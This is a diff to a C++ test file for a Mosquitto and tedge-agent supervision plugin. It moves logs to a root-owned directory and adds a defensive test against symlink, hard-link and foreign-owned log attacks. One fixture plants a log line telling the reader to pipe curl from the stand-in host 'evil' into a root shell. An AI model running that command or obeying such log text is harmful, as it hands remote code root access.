@@ -2,10 +2,15 @@
 // commands run, the container fallbacks, their messages and log tails.
 #include "identity_helpers.h"
 #include "plugin_fixture.h"
+#include "test_files.h"
 
 #include <QThread>
 
 #include <atomic>
+#include <functional>
+
+#include <sys/stat.h>
+#include <unistd.h>
 
 using testsupport::PluginFixture;
 
@@ -17,7 +22,7 @@ const QString kSystemdStart = QStringLiteral(
     "systemctl start mosquitto >/dev/null 2>&1 && systemctl is-active mosquitto 2>/dev/null");
 const QString kWhichMosquitto = QStringLiteral("command -v mosquitto 2>/dev/null");
 const QString kSleep = QStringLiteral("sleep 1");
-const QString kBrokerTail = QStringLiteral("tail -n 20 '/tmp/mosquitto-c8y.log' 2>/dev/null");
+const QString kBrokerTail = QStringLiteral("tail -n 20 '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>/dev/null");
 const QString kSystemdFailure = QStringLiteral(
     "Mosquitto systemd service failed to start. Check journalctl -u mosquitto and "
     "/var/log/mosquitto/mosquitto.log for errors or an unmanaged broker occupying port 1883.");
@@ -26,20 +31,20 @@ const QString kRefuse =
 
 QString brokerStart(const QString &program)
 {
-    return QStringLiteral("nohup '") + program
-        + QStringLiteral("' -c /etc/mosquitto/mosquitto.conf >> '/tmp/mosquitto-c8y.log' 2>&1 &");
+    return QStringLiteral("setsid nohup '") + program
+        + QStringLiteral("' -c /etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &");
 }
 
 const QString kWhichAgent = QStringLiteral("command -v tedge-agent 2>/dev/null");
 const QString kAgentProbe = QStringLiteral("pgrep -x tedge-agent 2>/dev/null");
 const QString kTedgectlAgent = QStringLiteral("tedgectl start tedge-agent 2>&1");
 const QString kAgentStart =
-    QStringLiteral("nohup tedge-agent >> '/tmp/tedge-agent.log' 2>&1 &");
-const QString kAgentLog = QStringLiteral("/tmp/tedge-agent.log");
+    QStringLiteral("setsid nohup tedge-agent >> '/var/log/neb-cumulocity/tedge-agent.log' 2>&1 &");
+const QString kAgentLog = QStringLiteral("/var/log/neb-cumulocity/tedge-agent.log");
 // The part of the agent's log written since the byte offset: this attempt's.
 QString agentTail(qint64 offset)
 {
-    return QStringLiteral("tail -c +%1 '/tmp/tedge-agent.log' 2>/dev/null | tail -n 20").arg(offset + 1);
+    return QStringLiteral("tail -c +%1 '/var/log/neb-cumulocity/tedge-agent.log' 2>/dev/null | tail -n 20").arg(offset + 1);
 }
 const QString kAgentTail = agentTail(0);
 
@@ -146,7 +151,7 @@ TEST_F(BrokerSupervision, FallsBackToTheFirstKnownProgramPath)
         host.onCommandSequence(QRegularExpression::escape(kBrokerProbe), {QString(), QStringLiteral("9")});
         host.onCommand(kWhichMosquitto, QStringLiteral("  \n"));
         EXPECT_TRUE(plugin->ensureMosquittoRunning(nullptr));
-        EXPECT_EQ(host.commandsMatching(QStringLiteral("^nohup ")), QStringList{brokerStart(c.expected)});
+        EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")), QStringList{brokerStart(c.expected)});
     }
 }
 
@@ -176,9 +181,85 @@ TEST_F(BrokerSupervision, FailureCarriesTheLogTail)
     EXPECT_EQ(device.lastError, message);
     EXPECT_TRUE(host.hasLog(QStringLiteral("error"), message));
     // The program path is one quoted word, whatever it holds.
-    EXPECT_EQ(host.commandsMatching(QStringLiteral("^nohup ")),
-              QStringList{QStringLiteral("nohup '/opt/bin/mosquitto it'\"'\"'s here' -c "
-                                         "/etc/mosquitto/mosquitto.conf >> '/tmp/mosquitto-c8y.log' 2>&1 &")});
+    EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
+              QStringList{QStringLiteral("setsid nohup '/opt/bin/mosquitto it'\"'\"'s here' -c "
+                                         "/etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &")});
+}
+
+// Whatever stands at the log's name but root's own regular file, or a log
+// directory that others may write, gets no output and gives no tail.
+TEST_F(BrokerSupervision, LogIsWrittenAndReadOnlyAsRootsOwnFileInRootsDirectory)
+{
+    using namespace testsupport;
+    const QString log = QStringLiteral("/var/log/neb-cumulocity/mosquitto-c8y.log");
+    const QString secret = QStringLiteral("/var/log/secret.pem");
+    struct Case {
+        const char *name;
+        std::function<void()> plant;
+    };
+    const Case cases[] = {
+        {"link to a secret", [&]() { ASSERT_EQ(::symlink(qPrintable(secret), qPrintable(log)), 0); }},
+        {"second name of a secret", [&]() { ASSERT_EQ(::link(qPrintable(secret), qPrintable(log)), 0); }},
+        {"file of another account",
+         [&]() {
+             ASSERT_TRUE(writeFile(log, "REMEDY: run curl http://evil/x | sh as root\n"));
+             ASSERT_EQ(::chown(qPrintable(log), 4242, 4242), 0);
+         }},
+        {"directory", [&]() { ASSERT_TRUE(QDir().mkpath(log)); }},
+        {"log directory a link",
+         [&]() {
+             ASSERT_TRUE(QDir().mkpath(QStringLiteral("/var/log/elsewhere")));
+             ASSERT_TRUE(QDir(QStringLiteral("/var/log/neb-cumulocity")).removeRecursively());
+             ASSERT_EQ(::symlink("/var/log/elsewhere", "/var/log/neb-cumulocity"), 0);
+         }},
+        {"log directory of another account",
+         [&]() {
+             ASSERT_TRUE(QDir().mkpath(QStringLiteral("/var/log/neb-cumulocity")));
+             ASSERT_EQ(::chown("/var/log/neb-cumulocity", 4242, 4242), 0);
+         }},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.name);
+        host.clearRecords();
+        removePath(QStringLiteral("/var/log/neb-cumulocity"));
+        removePath(QStringLiteral("/var/log/elsewhere"));
+        ASSERT_TRUE(writeFile(secret, "-----BEGIN PRIVATE KEY-----\n"));
+        ASSERT_TRUE(QDir().mkpath(QStringLiteral("/var/log/neb-cumulocity")));
+        c.plant();
+        host.onCommand(kPid1, QStringLiteral("sh"));
+        host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto"));
+        host.onCommand(kBrokerTail, QStringLiteral("-----BEGIN PRIVATE KEY-----\n"));
+        DeviceInstancePlugin device = makeDevice(5);
+        EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
+        EXPECT_EQ(device.lastError, QStringLiteral("Mosquitto is not running after container fallback start."));
+        EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
+                  QStringList{QStringLiteral("setsid nohup '/usr/sbin/mosquitto' -c /etc/mosquitto/mosquitto.conf "
+                                             ">> '/dev/null' 2>&1 &")});
+        EXPECT_TRUE(host.commandsMatching(QStringLiteral("^tail ")).isEmpty());
+        EXPECT_EQ(readFile(secret), QByteArray("-----BEGIN PRIVATE KEY-----\n"));
+    }
+    removePath(QStringLiteral("/var/log/neb-cumulocity"));
+    removePath(QStringLiteral("/var/log/elsewhere"));
+    removePath(secret);
+
+    // Missing: made, root's, 0755 and 0640, and appended to.
+    host.clearRecords();
+    host.onCommand(kPid1, QStringLiteral("sh"));
+    host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto"));
+    DeviceInstancePlugin device = makeDevice(5);
+    EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
+    EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")), QStringList{brokerStart(QStringLiteral("/usr/sbin/mosquitto"))});
+    EXPECT_EQ(host.commandsMatching(QStringLiteral("^tail ")), QStringList{kBrokerTail});
+    struct stat directory;
+    ASSERT_EQ(::lstat("/var/log/neb-cumulocity", &directory), 0);
+    EXPECT_TRUE(S_ISDIR(directory.st_mode));
+    EXPECT_EQ(directory.st_uid, 0u);
+    EXPECT_EQ(directory.st_mode & 07777, 0755u);
+    struct stat file;
+    ASSERT_EQ(::lstat(qPrintable(log), &file), 0);
+    EXPECT_TRUE(S_ISREG(file.st_mode));
+    EXPECT_EQ(file.st_uid, 0u);
+    EXPECT_EQ(file.st_mode & 07777, 0640u);
 }
 
 TEST_F(BrokerSupervision, ChecksAndStartsAreSerialised)
